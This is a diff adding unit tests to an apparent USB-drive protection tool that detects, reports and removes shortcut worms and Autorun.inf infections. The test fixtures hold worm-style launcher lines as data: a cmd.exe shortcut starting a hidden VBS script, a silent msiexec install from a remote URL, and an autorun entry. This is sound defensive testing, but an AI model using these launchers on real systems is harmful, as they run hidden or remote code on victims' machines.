@@ -11,6 +11,7 @@
 #include "store/journal.h"
 #include "fake_system.h"
 #include "monitor/alert.h"
+#include "shell_link_builder.h"
 
 namespace rs {
 namespace {
@@ -426,6 +427,156 @@ TEST(CountReport, ListsTheRootsWithAnAutorunFileInLetterOrder) {
     system.AddFile("e:\\AUTORUN.INF");
     system.AddFolder("h:\\Autorun.inf");
     EXPECT_EQ(QuickCountReport(system), "Total Autorun.inf File : 2\ne:\\ , g:\\");
+}
+
+} // namespace
+} // namespace rs
+
+namespace rs {
+namespace {
+
+using test::BuildShellLink;
+
+// The windows with the shortcut alert too.
+struct WormWindows : ScriptedWindows {
+    void ShowShortcutAlertModal(const Path& root, const std::string& line) override {
+        shortcutAlerts.push_back(line);
+        if (onShortcutAlert) onShortcutAlert(root);
+    }
+    std::vector<std::string> shortcutAlerts;
+    std::function<void(const Path&)> onShortcutAlert;
+};
+
+// A stick that arrives with a shortcut worm: the folder Photos hidden, the
+// shortcut Photos.lnk in its place starting the hidden e:\x\y.vbs.
+class WormArrival : public ::testing::Test {
+protected:
+    WormArrival() {
+        state.programPath = system.ProgramPath();
+        state.backupRoot = BackupRootFor(state.programPath);
+        CreateBackupTree(system, state.backupRoot);
+        system.AddDrive('e', kDriveRemovable);
+        system.AddDrive('g', kDriveFixed);
+        Infect(system);
+    }
+    static void Infect(FakeSystem& s) {
+        s.AddFile("e:\\Photos\\a.jpg", "jpg");
+        s.AddFolder("e:\\Photos", kAttrHidden | kAttrSystem);
+        s.AddFile("e:\\x\\y.vbs", "payload");
+        s.AddFolder("e:\\x", kAttrHidden | kAttrSystem);
+        s.AddFile("e:\\Photos.lnk",
+                  BuildShellLink({.localPath = "C:\\Windows\\System32\\cmd.exe",
+                                  .arguments = "/c start x\\y.vbs&start explorer Photos&exit", .unicode = true}));
+    }
+    void Tick() { TickTimeTimer(system, state, windows); }
+
+    FakeSystem system;
+    ProgramState state;
+    WormWindows windows;
+};
+
+TEST_F(WormArrival, TheAlertNamesTheWormOncePerArrivalAndAQuietTickPaysNothing) {
+    Tick();
+    EXPECT_EQ(windows.shortcutAlerts,
+              std::vector<std::string>{"Shortcut worm on e:\\ : Photos.lnk starts e:\\x\\y.vbs"});
+    EXPECT_TRUE(windows.alerts.empty()); // no Autorun.inf alert
+    EXPECT_TRUE(state.alertIdle);
+    system.ResetCalls();
+    Tick();
+    Tick();
+    EXPECT_EQ(windows.shortcutAlerts.size(), 1u);
+    EXPECT_EQ(system.Calls(Op::ListEverything) + system.Calls(Op::OpenForRead), 0);
+    // Pulled out and put back: judged again.
+    system.RemoveDrive('e');
+    Tick();
+    system.AddDrive('e', kDriveRemovable);
+    Infect(system);
+    Tick();
+    EXPECT_EQ(windows.shortcutAlerts.size(), 2u);
+    // Swapped within a second: the arrival says so.
+    DrivesArrived(state, 1u << ('e' - 'a'));
+    Tick();
+    EXPECT_EQ(windows.shortcutAlerts.size(), 3u);
+}
+
+TEST_F(WormArrival, AtMostThreeAreNamedThenAnEllipsis) {
+    for (const char* name : {"e:\\B.lnk", "e:\\C.lnk", "e:\\D.lnk"})
+        system.AddFile(name, system.Contents("e:\\Photos.lnk"));
+    system.AddFile("e:\\Sub\\Net.lnk", BuildShellLink({.localPath = "C:\\Windows\\System32\\msiexec.exe",
+                                                       .arguments = "/q /i http://sh.rt/x"}));
+    const auto worms = JudgeArrival(system, "e:\\");
+    ASSERT_EQ(worms.size(), 5u);
+    EXPECT_EQ(ShortcutAlertLine("e:\\", worms),
+              "Shortcut worm on e:\\ : " + worms[0].shortcut.substr(3) + " starts e:\\x\\y.vbs , " +
+                  worms[1].shortcut.substr(3) + " starts e:\\x\\y.vbs , " + worms[2].shortcut.substr(3) +
+                  " starts e:\\x\\y.vbs , \xE2\x80\xA6");
+    EXPECT_EQ(ShortcutAlertLine("e:\\", {worms[4]}), "Shortcut worm on e:\\ : Sub\\Net.lnk starts http://sh.rt/x");
+}
+
+TEST_F(WormArrival, OnlyTheRootAndFirstLevelAreJudgedAtArrival) {
+    system.RemoveFile("e:\\Photos.lnk");
+    system.AddFile("e:\\a\\b\\Deep.lnk", BuildShellLink({.localPath = "C:\\Windows\\System32\\wscript.exe",
+                                                         .arguments = "e:\\x\\y.vbs"}));
+    Tick();
+    EXPECT_TRUE(windows.shortcutAlerts.empty());
+    system.AddFile("e:\\a\\Near.lnk", system.Contents("e:\\a\\b\\Deep.lnk"));
+    DrivesArrived(state, 1u << ('e' - 'a'));
+    Tick();
+    EXPECT_EQ(windows.shortcutAlerts, std::vector<std::string>{"Shortcut worm on e:\\ : a\\Near.lnk starts e:\\x\\y.vbs"});
+}
+
+TEST_F(WormArrival, TheRemoveButtonRepairsTheDriveThroughTheStore) {
+    windows.onShortcutAlert = [this](const Path& root) {
+        RemoveShortcutWormsFromAlert(system, state, root, {.makeBackup = true});
+    };
+    Tick();
+    EXPECT_FALSE(system.Exists("e:\\Photos.lnk"));
+    EXPECT_FALSE(system.Exists("e:\\x\\y.vbs"));
+    EXPECT_EQ(system.AttributesOf("e:\\Photos") & (kAttrHidden | kAttrSystem), 0u);
+    EXPECT_TRUE(system.Exists("e:\\Photos\\a.jpg"));
+    EXPECT_EQ(system.shellOpens, (std::vector<ShellOpened>{{"e:\\", ""}}));
+    std::string journal;
+    ReadJournal(system, JournalPath(state.backupRoot), journal);
+    EXPECT_NE(journal.find("e:\\Photos.lnk"), std::string::npos);
+    EXPECT_NE(journal.find("e:\\x\\y.vbs"), std::string::npos);
+}
+
+TEST_F(WormArrival, WithAlertsOffTheTraysRemovalOptionsCoverShortcutWorms) {
+    struct Case {
+        bool autorun, linked, open;
+        bool repaired;
+    };
+    for (const Case c : {Case{false, false, true, false}, Case{true, false, false, true}, Case{false, true, true, true}}) {
+        SCOPED_TRACE(testing::Message() << c.autorun << c.linked << c.open);
+        FakeSystem s;
+        ProgramState st;
+        st.programPath = s.ProgramPath();
+        st.backupRoot = BackupRootFor(st.programPath);
+        CreateBackupTree(s, st.backupRoot);
+        s.AddDrive('e', kDriveRemovable);
+        Infect(s);
+        st.showAlert = false;
+        st.tray = {.makeBackUp = true, .openDriveAfterRemove = c.open, .autoRemoveLinked = c.linked,
+                   .autoRemoveAutorun = c.autorun, .showAlertWindows = false};
+        WormWindows w;
+        TickTimeTimer(s, st, w);
+        TickTimeTimer(s, st, w);
+        EXPECT_TRUE(w.shortcutAlerts.empty());
+        EXPECT_EQ(s.Exists("e:\\Photos.lnk"), !c.repaired);
+        EXPECT_EQ(s.Exists("e:\\x\\y.vbs"), !c.repaired);
+        EXPECT_EQ(s.shellOpens.size(), c.repaired && c.open ? 1u : 0u);
+    }
+}
+
+TEST_F(WormArrival, ATickDuringAnAlertLeavesTheDriveForLaterAndAnAutorunAlertComesFirst) {
+    system.AddFile("e:\\Autorun.inf", "[autorun]\r\nopen=x\\y.vbs\r\n");
+    windows.onAlert = [this](const Path&) {
+        Tick(); // inside the alert's loop
+        EXPECT_TRUE(windows.shortcutAlerts.empty());
+    };
+    Tick();
+    EXPECT_EQ(windows.alerts, std::vector<Path>{"e:\\"});
+    EXPECT_EQ(windows.shortcutAlerts.size(), 1u);
 }
 
 } // namespace
